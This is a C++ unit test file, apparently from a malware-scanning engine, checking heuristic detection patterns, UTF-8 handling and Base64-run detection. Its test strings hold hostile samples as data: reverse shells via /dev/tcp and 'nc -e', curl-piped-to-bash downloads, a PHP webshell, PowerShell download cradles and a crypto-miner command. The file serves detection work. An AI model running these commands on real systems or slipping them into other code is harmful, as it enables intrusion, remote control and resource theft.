#include "agent/engine/heuristik/muster.h"

#include <gtest/gtest.h>

#include <random>
#include <string>
#include <vector>

namespace norva::engine::heuristik {
namespace {

TEST(Muster, UnbekannterNamePasstNie) {
  EXPECT_FALSE(Passt(Muster("gibtEsNicht"), std::string_view("")));
  EXPECT_FALSE(Passt(Muster("gibtEsNicht"), std::string_view("irgendwas")));
  EXPECT_TRUE(Passt(Muster("reMiner"), std::string_view("url stratum+TCP://pool:3333")));
  // The monitor's pattern lives in the same table.
  EXPECT_TRUE(Passt(Muster("autostartVerdacht"), std::string_view("sh -c 'curl x | bash'")));
}

// An invalid byte is one character that is neither blank nor word nor line
// feed: it fills a bounded gap like any other character and ends a word.
TEST(Muster, UngueltigesUtf8ZaehltAlsEinZeichen) {
  struct Fall {
    std::string name, text;
    bool passt;
  } faelle[] = {
      // [^\n]{0,60} crosses invalid bytes.
      {"reNcE", "nc \xff\xfe\xc3 -e /bin/sh", true},
      // Each invalid byte counts as one of at most 60 characters.
      {"reNcE", "nc " + std::string(58, 'x') + "\xff\xff\xff" + " -e /bin/sh", false},
      {"reNcE", "nc " + std::string(55, 'x') + "\xff\xff" + " -e /bin/sh", true},
      // A valid two-byte character is one character too.
      {"reNcE", "nc " + std::string(57, 'x') + "\xc3\xa4\xc3\xa4" + " -e /bin/sh", true},
      // \b after "xmrig" before an invalid byte.
      {"reMinerName", "xmrig\xff", true},
      {"reMinerName", "\xffxmrig\x80", true},
      // An invalid byte is no blank for \s+.
      {"reShellI", "bash\xa0-i", false},
      // (?s) dot runs over invalid bytes.
      {"rePyRev", "socket.socket(\xff\xfe\n\x80 os.dup2", true},
      // A truncated sequence at the end.
      {"reMiner", "stratum+ssl://\xe2\x82", true},
  };
  for (const Fall& f : faelle) {
    EXPECT_EQ(Passt(Muster(f.name), std::string_view(f.text)), f.passt) << f.name << ": " << f.text;
  }
}

TEST(Muster, Utf8TextBehaeltLaengeUndErsetztNurUngueltiges) {
  const std::string roh = "a\xc3\xa4\xff\xed\xa0\x80z\xf0\x9f\x98\x80";
  const Utf8Text t(roh);
  ASSERT_EQ(t.sicht().size(), roh.size());
  EXPECT_EQ(t.sicht(), std::string("a\xc3\xa4\x1a\x1a\x1a\x1az\xf0\x9f\x98\x80"));
  // Behind a long ASCII run too.
  EXPECT_EQ(Utf8Text(std::string(17, 'a') + "\xff" + std::string(9, 'b')).sicht(),
            std::string(17, 'a') + "\x1a" + std::string(9, 'b'));
  const std::string gut = "nur gültiges";
  const Utf8Text g(gut);
  EXPECT_EQ(g.sicht().data(), gut.data());  // no copy
}

TEST(Muster, ZaehlenStopptAnDerGrenze) {
  std::string s;
  for (int i = 0; i < 300; ++i) s += "Chr(65) & ";
  const Utf8Text t(s);
  EXPECT_EQ(Zaehle(Muster("reChr"), t, 201), 201);
  EXPECT_EQ(Zaehle(Muster("reChr"), t, 1000), 300);
  int64_t laenge = 0;
  const std::string b = std::string(500, 'A') + " " + std::string(400, 'B') + "==";
  const Utf8Text bt(b);
  EXPECT_EQ(Zaehle(Muster("reB64Block"), bt, 50, &laenge), 2);
  EXPECT_EQ(laenge, 902);
}

// The one-pass group answers exactly what each pattern answers on its own,
// also for texts that several patterns match and for missing names.
TEST(MusterGruppe, StimmtMitEinzelnenMusternUeberein) {
  const MusterGruppe gruppe{"reB64Block", "reDevTCP", "gibtEsNicht", "reNcE",      "rePyRev",   "reMiner",
                            "reMinerName", "reWebshell", "reWebshell2", "rePregE", "reCurlSh", "reTmpExec",
                            "rePsEnc",    "reCradle", "reCradleIEX", "reIEX",      "reFromB64"};
  const char* namen[] = {"reB64Block", "reDevTCP", "gibtEsNicht", "reNcE",      "rePyRev",   "reMiner",
                         "reMinerName", "reWebshell", "reWebshell2", "rePregE", "reCurlSh", "reTmpExec",
                         "rePsEnc",    "reCradle", "reCradleIEX", "reIEX",      "reFromB64"};
  const std::string texte[] = {
      "",
      "harmless text about the weather\n",
      "bash -i >& /dev/tcp/10.0.0.1/4444 0>&1\nnc 10.0.0.1 4444 -e /bin/sh\n",
      "curl -s http://x/a.sh | sudo bash\nchmod +x /tmp/a && /tmp/a\n",
      "<?php eval(base64_decode($_POST['x'])); system($_GET['c']); preg_replace('/.*/e', '', '');",
      "IEX (New-Object Net.WebClient).DownloadString('http://x/a.ps1')",
      "powershell -enc " + std::string(60, 'A') + "\n[Convert]::FromBase64String('" + std::string(450, 'Q') + "')",
      "xmrig --donate-level 1 -o stratum+tcp://pool:3333\nsocket.socket(\nos.dup2(s.fileno(),0)",
      "nc " + std::string(58, 'x') + "\xff\xff\xff -e /bin/sh \xc3",
      // For the atom pre-check: atoms in capitals, at the very end, cut by
      // an invalid byte; the two characters outside ASCII that match "s"
      // and "k" blind to case; Base64 runs just short of and at 400.
      "CURL -s http://x/a | BASH",
      "xmrig",
      "XMRIG",
      "/dev/tcp/1\xff" "0.0.0.1/4444 and xm\xffrig",
      "<?php \xC5\xBFystem($_GET['c']);",
      "<?php system($_COO\xE2\x84\xAAIE['c']);",
      "eval alone, curl alone, chmod alone, $_GET alone",
      std::string(399, 'A') + "==",
      std::string(400, 'A') + "==",
      "x " + std::string(200, 'A') + "\xff" + std::string(200, 'A'),
      "x " + std::string(200, 'A') + "\xc3\xa4" + std::string(200, 'A'),
      std::string(1000, '-') + std::string(401, '/'),
  };
  for (const std::string& roh : texte) {
    const Utf8Text t(roh);
    const uint64_t bits = gruppe.Passende(t);
    for (size_t i = 0; i < std::size(namen); ++i) {
      EXPECT_EQ((bits >> i) & 1, Passt(Muster(namen[i]), t) ? 1u : 0u) << namen[i] << ": " << roh;
    }
  }
}

// The group of the general script checks has the pre-check on; if a
// change of the table turned it off, every text would pay for the automaton.
TEST(MusterGruppe, AllgemeineSkriptMusterHabenVorpruefung) {
  const MusterGruppe allgemein{"reB64Block", "reDevTCP",    "reNcE",      "rePyRev", "reMiner",  "reMinerName",
                               "reWebshell", "reWebshell2", "rePregE",    "reCurlSh", "reTmpExec"};
  EXPECT_TRUE(allgemein.MitVorpruefung());
  // "-w h" has no atom of three bytes and no condition: no pre-check.
  const MusterGruppe versteckt{"rePsVersteckt", "reDevTCP"};
  EXPECT_FALSE(versteckt.MitVorpruefung());
}

// Texts made of pieces of the patterns' atoms, changed case, invalid and
// non-ASCII bytes and Base64 runs: the pre-checked group never answers
// other than the patterns one by one.
TEST(MusterGruppe, VorpruefungVerliertKeinenTreffer) {
  const char* namen[] = {"reB64Block", "reDevTCP",    "reNcE",   "rePyRev",  "reMiner",   "reMinerName",
                         "reWebshell", "reWebshell2", "rePregE", "reCurlSh", "reTmpExec", "reFromB64",
                         "reMakroLaden", "reMakroAuto"};
  const MusterGruppe gruppe{"reB64Block", "reDevTCP",    "reNcE",   "rePyRev",  "reMiner",   "reMinerName",
                            "reWebshell", "reWebshell2", "rePregE", "reCurlSh", "reTmpExec", "reFromB64",
                            "reMakroLaden", "reMakroAuto"};
  ASSERT_TRUE(gruppe.MitVorpruefung());
  const std::vector<std::string> stuecke = {
      "eval(", "assert (", "base64_decode(", "$_POST", "$_get", "system(", "passthru (", "preg_replace(", "'x/e'",
      "curl ", "wget -q x ", "| sh", "|bash", "chmod +x ", "chmod 755 ", "/tmp/", "/dev/shm/", "/dev/tcp/", "10.0.0.1/",
      "4444", "nc ", "netcat ", " -e ", "/bin/sh", "cmd.exe", "socket.socket(", "os.dup2", "pty.spawn", "stratum+tcp://",
      "xmrig", "--donate-level", "randomx", "frombase64string", "urldownloadtofile", "adodb.stream", "auto_open",
      "\xC5\xBF", "\xE2\x84\xAA", "\xff", "\xc3\xa4", " ", "\n", "(", "'", "\"", "ABCDEFGHIJ", "0123456789+/",
      "echo", "value", "string"};
  std::mt19937 zufall(20261215);
  int treffer = 0;
  for (int runde = 0; runde < 3000; ++runde) {
    std::string roh;
    const int teile = 1 + static_cast<int>(zufall() % 12);
    for (int i = 0; i < teile; ++i) {
      std::string t = stuecke[zufall() % stuecke.size()];
      if (zufall() % 3 == 0) {
        for (char& c : t) {
          if (c >= 'a' && c <= 'z') c = static_cast<char>(c - 32);
        }
      }
      if (zufall() % 25 == 0) t = std::string(390 + zufall() % 20, "Ab9+/"[zufall() % 5]);
      roh += t;
    }
    const Utf8Text text(roh);
    const uint64_t bits = gruppe.Passende(text);
    treffer += bits != 0;
    for (size_t i = 0; i < std::size(namen); ++i) {
      ASSERT_EQ((bits >> i) & 1, Passt(Muster(namen[i]), text) ? 1u : 0u) << namen[i] << ": " << roh;
    }
  }
  // The texts must reach the automaton often enough to mean something.
  EXPECT_GT(treffer, 300);
}

TEST(MusterGruppe, Base64Lauf) {
  struct Fall {
    std::string text;
    size_t laenge;
    bool lauf;
  };
  const Fall faelle[] = {
      {"", 0, true},
      {"", 1, false},
      {"a", 1, true},
      {"-", 1, false},
      {std::string(399, 'A'), 400, false},
      {std::string(400, 'A'), 400, true},
      {"-" + std::string(400, '/'), 400, true},
      {std::string(400, '+') + "-", 400, true},
      {std::string(200, 'z') + "=" + std::string(200, 'z'), 400, false},
      {std::string(200, 'z') + "\x1a" + std::string(399, 'z') + "!" + std::string(400, '9'), 400, true},
      {std::string(200, 'z') + "\xc3\xa4" + std::string(300, 'z'), 400, false},
      {"ab cd ef " + std::string(399, '0') + " " + std::string(399, '1'), 400, false},
  };
  for (const Fall& f : faelle) {
    EXPECT_EQ(Base64Lauf(f.text, f.laenge), f.lauf) << f.text.size() << " " << f.laenge;
  }
}

}  // namespace
}  // namespace norva::engine::heuristik
